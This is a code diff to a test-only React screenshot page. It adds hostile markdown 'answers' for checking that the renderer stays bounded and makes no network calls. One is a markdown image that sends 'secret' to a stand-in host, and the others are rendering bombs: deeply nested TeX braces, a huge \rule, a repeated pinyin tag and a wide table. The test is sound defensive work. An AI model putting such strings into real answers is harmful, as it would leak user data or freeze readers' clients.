@@ -1,7 +1,8 @@
 // Test-only page: renders the component kit in one palette for the browser screenshots.
 import { useEffect, useState, type ReactNode } from 'react';
 import { createRoot } from 'react-dom/client';
-import { LocalizationsProvider } from '../../src/l10n/localizations_provider';
+import { LocalizationsProvider, resolveLanguage } from '../../src/l10n/localizations_provider';
+import { loadAppLocalizations, type SupportedLanguage } from '../../src/l10n/lookup_app_localizations';
 import { installPlatform } from '../../src/platform/ports/platform';
 import { createSimPlatform } from '../../src/platform/sim/sim_platform';
 import { fu, u } from '../../src/pelto_common/screen_units';
@@ -105,7 +106,33 @@ function SheetScene(): ReactNode {
   return <PrivacyConsentPage onAgree={() => {}} onDisagree={() => {}} />;
 }
 
+/** Answers built to hurt: each must render in bounded time without reaching out. */
+const hostileAnswers: Readonly<Record<string, string>> = {
+  'foreign-image': '看这张图：![地图](http://127.0.0.2:9/leak.png?q=secret)',
+  braces: `$${'{'.repeat(5000)}x${'}'.repeat(5000)}$ 和 $${'{'.repeat(30)}y${'}'.repeat(30)}$`,
+  rule: '$\\rule{1em}{100000em}$',
+  pinyin: '[PY:'.repeat(20000),
+  table: (() => {
+    const row = (cell: (i: number) => string) => `|${Array.from({ length: 40 }, (_, i) => cell(i)).join('|')}|`;
+    return [row((i) => `列${i}`), row(() => '---'), row((i) => `值${i}`)].join('\n');
+  })(),
+};
+
+function AnswerScene(): ReactNode {
+  const c = useAppColors();
+  return (
+    <div style={{ height: '100%', background: cssColor(c.background), padding: u(16), boxSizing: 'border-box' }}>
+      <Card>
+        <div data-testid="answer" style={{ maxWidth: '100%', overflow: 'hidden' }}>
+          <TypewriterMarkdown text={hostileAnswers[params.get('answer') ?? ''] ?? ''} style={{ fontSize: fu(15), lineHeight: 1.6, color: cssColor(c.foreground) }} />
+        </div>
+      </Card>
+    </div>
+  );
+}
+
 function Scene(): ReactNode {
+  if (scene === 'answer') return <AnswerScene />;
   if (scene === 'dialog') return <DialogScene />;
   if (scene === 'sheet') return <SheetScene />;
   if (scene === 'consent') return <PrivacyConsentPage onAgree={() => {}} onDisagree={() => {}} />;
@@ -114,6 +141,7 @@ function Scene(): ReactNode {
 
 async function boot(): Promise<void> {
   installPlatform(await createSimPlatform({ serverBaseUrl: params.get('server') ?? location.origin }));
+  await loadAppLocalizations(resolveLanguage(params.get('locale') ?? 'zh-CN').languageCode as SupportedLanguage);
   PeltoThemeUtils.themeNotifier.value = dark;
   createRoot(document.getElementById('root')!).render(
     <LocalizationsProvider locale={params.get('locale') ?? 'zh-CN'}>
